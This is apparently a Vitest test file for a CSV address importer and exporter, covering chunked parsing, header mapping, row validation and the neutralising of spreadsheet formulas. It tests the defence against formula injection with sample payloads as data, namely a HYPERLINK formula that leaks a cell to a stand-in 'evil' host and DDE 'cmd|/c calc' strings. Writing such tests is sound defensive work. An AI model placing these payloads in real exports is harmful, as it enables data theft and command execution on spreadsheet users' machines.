import { describe, expect, it } from 'vitest';
import {
  addressCsvHeader,
  addressCsvLine,
  addressRows,
  csvField,
  noneSkipped,
  csvRows,
  neutraliseFormula,
} from './csv.js';
import { generateGazetteer } from './sample/gazetteer.js';

async function* chunks(...parts: string[]): AsyncGenerator<string> {
  for (const p of parts) yield await Promise.resolve(p);
}

async function collect<T>(it: AsyncIterable<T>): Promise<T[]> {
  const out: T[] = [];
  for await (const x of it) out.push(x);
  return out;
}

describe('csvRows', () => {
  it('reads quoted fields, doubled quotes and any line ending, across chunk borders', async () => {
    // The first border splits a CR LF pair, which must end one row and not two. The second falls
    // inside a quoted field that is still open. The last row has no line end, so it comes from the
    // flush after the loop.
    const rows = await collect(
      csvRows(chunks('a,"b, c",d\r', '\nx,"say ""', 'hi""",\n"two\nlines",z')),
    );
    expect(rows).toEqual([
      ['a', 'b, c', 'd'],
      ['x', 'say "hi"', ''],
      ['two\nlines', 'z'],
    ]);
  });
});

describe('addressRows', () => {
  it('takes the columns by header name, in any order, and skips rows without number or street', async () => {
    const text =
      'LON,LAT,NUMBER,STREET,UNIT,CITY,DISTRICT,REGION,POSTCODE,ID,HASH\n' +
      '-100.1,40.2,12,"Oak  Ave",3,Springfield,,MR,12345,,\n' +
      ',,,Nameless Rd,,Springfield,,MR,12345,,\n' +
      ',,7,Elm St,,Springfield,,MR,12346,,\n';
    expect(await collect(addressRows(csvRows(chunks(text))))).toEqual([
      {
        number: '12',
        street: 'Oak Ave',
        city: 'Springfield',
        region: 'MR',
        postcode: '12345',
        lat: 40.2,
        lon: -100.1,
      },
      {
        number: '7',
        street: 'Elm St',
        city: 'Springfield',
        region: 'MR',
        postcode: '12346',
        lat: null,
        lon: null,
      },
    ]);
  });

  it('refuses rows that are no address, counting them by reason', async () => {
    const rows: [string, keyof ReturnType<typeof noneSkipped>][] = [
      ['a,Oak Ave,,,,,,', 'number'],
      ['-,Oak Ave,,,,,,', 'number'],
      [',Oak Ave,,,,,,', 'number'],
      ['12,b,,,,,,', 'street'],
      ['12,,,,,,,', 'street'],
      ['12,1234,,,,,,', 'street'],
      ['12,Oak Ave,,,,,east,40', 'position'],
      ['12,Oak Ave,,,,,-100,91', 'position'],
      ['12,Oak Ave,,,,,181,40', 'position'],
      ['12,Oak Ave,,,,,-100,', 'position'],
      ['12,Oak Ave,,,,,0,0', 'position'],
    ];
    for (const [line, reason] of rows) {
      const skipped = noneSkipped();
      expect(await collect(addressRows(csvRows(chunks(line + '\n')), skipped)), line).toEqual([]);
      expect(skipped, line).toEqual({ ...noneSkipped(), [reason]: 1 });
    }
    const kept = ['12A,K St,,,,,,', 'N123 W456,County Rd Q,,,,,-88.1,43.2', '1/2,Elm St,,,,,,'];
    expect(await collect(addressRows(csvRows(chunks(kept.join('\n')))))).toHaveLength(3);
  });

  it('reads the generated gazetteer back as written, and a file without header by position', async () => {
    const sample = [...generateGazetteer({ streets: 3, perStreet: 4 })];
    const text = addressCsvHeader() + sample.map(addressCsvLine).join('');
    expect(await collect(addressRows(csvRows(chunks(text))))).toEqual(sample);
    // The first row names no number or street column, so it is read as data in the writer's column
    // order.
    const bare = '12,Oak Ave,,Springfield,MR,12345,-100.1,40.2\n';
    expect(await collect(addressRows(csvRows(chunks(bare))))).toEqual([
      {
        number: '12',
        street: 'Oak Ave',
        city: 'Springfield',
        region: 'MR',
        postcode: '12345',
        lat: 40.2,
        lon: -100.1,
      },
    ]);
  });
});

describe('spreadsheet formulas in exports', () => {
  it.each([
    ['=HYPERLINK("http://evil/?"&A1,"x")', `'=HYPERLINK("http://evil/?"&A1,"x")`],
    ['+1+cmd|" /C calc"!A0', `'+1+cmd|" /C calc"!A0`],
    ['-2+3', `'-2+3`],
    ['@SUM(A1)', `'@SUM(A1)`],
    ['\t=1', `'\t=1`],
    ['\r=1', `'\r=1`],
    ['-100.25', '-100.25'],
    ['+3', '+3'],
    ['Oak = Elm', 'Oak = Elm'],
    ['', ''],
  ])('%j is written %j', (text, safe) => {
    expect(neutraliseFormula(text)).toBe(safe);
  });

  it('quotes what needs quoting after the apostrophe, and leaves coordinates numbers', () => {
    expect(csvField('=1,2')).toBe(`"'=1,2"`);
    expect(
      addressCsvLine({
        number: '1',
        street: '@SUM(A1:A9)',
        city: '=cmd|"/c calc"!A1',
        region: '',
        postcode: '',
        lat: 40.5,
        lon: -100.25,
      }),
    ).toBe(`1,'@SUM(A1:A9),,"'=cmd|""/c calc""!A1",,,-100.25,40.5\n`);
  });
});
